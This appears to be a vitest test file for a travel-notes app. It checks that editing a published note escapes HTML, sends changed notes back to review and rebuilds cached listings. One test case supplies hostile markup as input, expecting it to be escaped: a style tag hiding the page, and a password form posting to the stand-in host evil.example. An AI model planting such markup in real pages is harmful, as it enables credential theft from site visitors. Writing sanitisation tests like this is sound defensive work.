// Editing a published note: cleaned like a new note (the title is text, the text escaped
// paragraphs) and back to review, unless nothing shown changed; only what shows the note is
// rebuilt.
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { resetCount, rules } from '../src/auth/limits';
import { createSession } from '../src/auth/sessions';
import { fixture, seedFixture } from './fixture';
import { startTestServer, type TestServer } from './helpers';

let ts: TestServer;
let bearer = '';
const visitor = fixture.visitor.id;
const db = () => ts.database.db;
const PICTURES = ['files/fixture/area.png', 'files/fixture/spot.png'];
const STORED = '<p>在古城走了半天。</p><p>晚上吃了饵块。</p>';
const SQUARE = `/api/data/${fixture.code}/travelnote/travelnotesController_TravelSquareMobile.json`;
const HOTELS = `/api/data/${fixture.code}/hotel/lyHotelController_datagridMobile.json`;

beforeAll(async () => {
  ts = await startTestServer();
  await seedFixture(ts);
  bearer = `Bearer ${await createSession(db(), visitor)}`;
});
afterAll(() => ts.close());

beforeEach(async () => {
  // A published note whose text is what the app writes: escaped paragraphs.
  await db()
    .updateTable('travel_notes')
    .set({ title: '古城半日', content: STORED, picture_path: JSON.stringify(PICTURES), audit: 1 })
    .where('id', '=', fixture.note)
    .execute();
  ts.app.staticTree.invalidate();
  await resetCount(db(), rules.noteEdit, `user:${visitor}`);
});

const edit = (p: { title?: string; content?: string; pictures?: string[] }) =>
  ts.call(
    'travelnotesController.do?doUpdateMobile',
    {
      'user.id': visitor,
      id: fixture.note,
      title: p.title ?? '古城半日',
      content: p.content ?? '在古城走了半天。\n晚上吃了饵块。',
      picturePath: JSON.stringify(p.pictures ?? PICTURES),
    },
    { authorization: bearer },
  );
const note = () =>
  db().selectFrom('travel_notes').select(['title', 'content', 'audit']).where('id', '=', fixture.note).executeTakeFirstOrThrow();
const squareIds = async () => {
  const res = await ts.app.inject({ method: 'GET', url: SQUARE });
  return (JSON.parse(res.body).rows as Array<{ id: string }>).map((r) => r.id);
};

describe('editing a published note', () => {
  it.each([
    [
      'a style, a form and an outside picture become text',
      {
        title: '<style>body{filter:invert(1)}</style>古城<b>半日</b>',
        content:
          '<style>*{display:none}</style>\n<form action="https://evil.example/"><input name="pw" type="password"></form>\n<img src="https://evil.example/x.png">',
      },
      'body{filter:invert(1)}古城半日',
      '<p>&lt;style&gt;*{display:none}&lt;/style&gt;</p>' +
        '<p>&lt;form action=&quot;https://evil.example/&quot;&gt;&lt;input name=&quot;pw&quot; type=&quot;password&quot;&gt;&lt;/form&gt;</p>' +
        '<p>&lt;img src=&quot;https://evil.example/x.png&quot;&gt;</p>',
      0,
    ],
    ['a new title', { title: '古城一整天' }, '古城一整天', STORED, 0],
    ['a picture taken out', { pictures: PICTURES.slice(0, 1) }, '古城半日', STORED, 0],
    [
      'the same words again, spaced differently',
      { title: '  古城半日 ', content: '\r\n在古城走了半天。\r\n\r\n  晚上吃了饵块。  ' },
      '古城半日',
      STORED,
      1,
    ],
  ])('%s', async (_n, sent, title, content, audit) => {
    expect(await squareIds()).toContain(fixture.note);
    const res = await edit(sent);
    expect(res.body).toEqual({ success: 'success', msg: '保存修改成功！' });
    expect(await note()).toEqual({ title, content, audit });
    // The square shows only reviewed notes: a changed one leaves it until it is reviewed again.
    expect((await squareIds()).includes(fixture.note)).toBe(audit === 1);
    const own = await ts.call('travelnotesController.do?doListMobile', { 'user.id': visitor }, { authorization: bearer });
    expect(own.body.rows.find((r: { id: string }) => r.id === fixture.note).audit).toBe(audit);
  });

  it('refuses a title that is only markup and changes nothing', async () => {
    const res = await edit({ title: '<b></b><i></i>' });
    expect(res.status).toBe(400);
    expect(res.body.msg).toBe('标题不能为空！');
    expect(await note()).toEqual({ title: '古城半日', content: STORED, audit: 1 });
  });

  it('drops the files that show notes and keeps the others', async () => {
    await ts.app.inject({ method: 'GET', url: HOTELS });
    await squareIds();
    // Written behind the server's back: a rebuilt file would show it.
    await db().updateTable('hotels').set({ name: '改过的酒店' }).execute();
    expect((await edit({ title: '古城一整天' })).status).toBe(200);
    expect((await ts.app.inject({ method: 'GET', url: HOTELS })).body).not.toContain('改过的酒店');
    expect(await squareIds()).not.toContain(fixture.note);
  });
});
